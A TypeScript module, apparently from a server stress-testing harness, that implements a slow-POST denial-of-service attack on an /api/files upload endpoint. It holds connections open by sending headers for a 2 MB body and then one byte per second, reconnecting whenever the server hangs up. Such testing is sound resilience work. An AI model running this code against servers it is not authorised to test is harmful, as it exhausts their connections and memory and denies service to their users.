// The unfinished bodies abuser: upload requests that hold a connection and never end.
import { connect } from "node:net";
import { FROM, count, hostname, port, stopping } from "./abuse-target";

/**
 * Upload requests whose body never comes: the headers of a 2 MB body, then a
 * byte a second. Reopened as soon as the server hangs up.
 */
export async function unfinishedBody(token: string | undefined): Promise<void> {
  while (!stopping()) {
    await new Promise<void>((resolve) => {
      const socket = connect({
        host: hostname,
        port: Number(port),
        localAddress: FROM,
      });
      let answer = "";
      const drip = setInterval(() => socket.write("x"), 1000);
      socket.on("connect", () =>
        socket.write(
          [
            "POST /api/files HTTP/1.1",
            `Host: ${hostname}`,
            "Content-Type: application/json",
            "Content-Length: 2000000",
            ...(token ? [`Authorization: Bearer ${token}`] : []),
            "",
            '{"path":"items/x","base64":"',
          ].join("\r\n"),
        ),
      );
      socket.on("data", (chunk) => (answer += chunk.toString()));
      socket.on("error", () => undefined);
      socket.on("close", () => {
        clearInterval(drip);
        count(`body ${/^HTTP\/1\.1 (\d+)/.exec(answer)?.[1] ?? "cut off"}`);
        // A refused one tries again a little later, as Retry-After asks: the
        // point is to hold connections and memory, not to flood requests.
        setTimeout(resolve, /^HTTP\/1\.1 503/.test(answer) ? 2000 : 1000);
      });
      const stop = setInterval(() => {
        if (!stopping()) return;
        clearInterval(stop);
        socket.destroy();
      }, 100);
      socket.on("close", () => clearInterval(stop));
    });
  }
}
